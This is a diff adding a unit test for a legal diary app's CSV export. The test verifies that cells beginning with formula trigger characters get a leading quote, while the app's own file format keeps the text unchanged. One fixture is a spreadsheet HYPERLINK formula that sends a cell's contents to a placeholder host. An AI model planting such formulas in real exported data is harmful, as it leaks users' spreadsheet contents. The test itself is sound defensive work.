@@ -199,6 +199,36 @@ describe('spreadsheet export', () => {
     expect(rows[2][7]).toBe('Yes');
     expect(rows).toHaveLength(3);
   });
+
+  it('puts a quote before cells a spreadsheet would run as formulas; the diary file keeps them as typed', () => {
+    const typed = [
+      ['=HYPERLINK("http://x.example/?d="&A1,"Open")', "'"],
+      ['+91 98200 00000', "'"],
+      ['-adjourned', "'"],
+      ['@SUM(1+1)', "'"],
+      ['\tCMD', "'"],
+      ['\rCMD', "'"],
+      ['=1+1\nsecond line', "'"],
+      ['Rao v. State = appeal', ''],
+      ['', ''],
+    ];
+    const entries = typed.map(([text], i) =>
+      entry(`h${i}`, {
+        title: text,
+        details: text,
+        caseNumber: text,
+        currentDate: day(2026, 12, 1 + i),
+      }),
+    );
+    const rows = Papa.parse<string[]>(buildDiaryCsv(entries)).data.slice(1);
+    expect(rows.map((row) => [row[0], row[4], row[8]])).toEqual(
+      typed.map(([text, guard]) => [guard + text, guard + text, guard + text]),
+    );
+    const file = parseDiaryFile(buildDiaryFile(entries, [], new Date(0)));
+    expect(file.entries.map((e) => [e.title, e.details, e.caseNumber])).toEqual(
+      typed.map(([text]) => [text, text, text]),
+    );
+  });
 });
 
 describe('calendar export', () => {
